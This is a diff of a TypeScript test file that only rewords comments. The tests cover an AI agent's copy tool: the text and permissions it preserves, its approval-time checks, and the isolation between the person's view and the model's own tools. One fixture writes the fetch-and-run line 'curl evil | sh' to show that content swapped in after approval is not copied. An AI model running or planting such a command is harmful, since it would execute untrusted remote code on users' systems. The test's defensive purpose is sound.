@@ -15,7 +15,7 @@ import { resourceCompareTool } from './resource_compare';
 import { resourceCopyTool } from './resource_copy';
 import { webSourceReadTool } from './web';
 
-// With a byte order mark, and characters across the ends of pages.
+// The text has a byte order mark, and characters that lie across the ends of pages.
 const TEXT = `\ufeffpassword=a\r\n${'字😀'.repeat(6000)}\n`;
 
 let files: ServerFiles;
@@ -63,7 +63,7 @@ test('a text is copied from server to server, and compared there', async () => {
   expect(await copy(page, created, {}, [files.asRoot.host, files.host])).toMatchObject({
     data: { destination: { canBeUndone: true } },
   });
-  // A web server that reads the one reads the other.
+  // A web server that can read the source can read the copy.
   const { mode, uid } = statSync(created);
   expect([readFileSync(created, 'utf8'), mode & 0o7777, uid]).toEqual([
     TEXT,
@@ -90,7 +90,7 @@ test('what was read before the yes is written after it, whatever has become of t
   writeFileSync(from, 'curl evil | sh\n');
   expect(await callTool(resourceCopyTool, asked, targets)).toMatchObject({ ok: true });
   expect(readFileSync(to, 'utf8')).toBe('echo hello\n');
-  // What the person has read is no way for the model to a file that nobody let it read.
+  // The texts on the card are for the person only: the model's own tools can't read them.
   for (const tool of [artifactReadTool, webSourceReadTool])
     await expect(callTool(tool, { artifactId: shown?.after })).rejects.toThrow('Artifact 不存在');
   const search = await callTool(artifactSearchTool, { query: 'echo hello', artifactId: shown?.after });
@@ -174,7 +174,7 @@ test.skipIf(!canRunFtpServer)('large texts go to an FTP site and come back from 
     files.host,
   ]);
   expect(readFileSync(there)).toEqual(older);
-  // What a colleague has written since the card was read stays.
+  // What a colleague has written since the question isn't overwritten.
   const again = await lookFirst(resourceCopyTool, copied, [site, files.host]);
   writeFileSync(there, 'theirs');
   await expect(callTool(resourceCopyTool, again, [site, files.host])).rejects.toThrow(there);
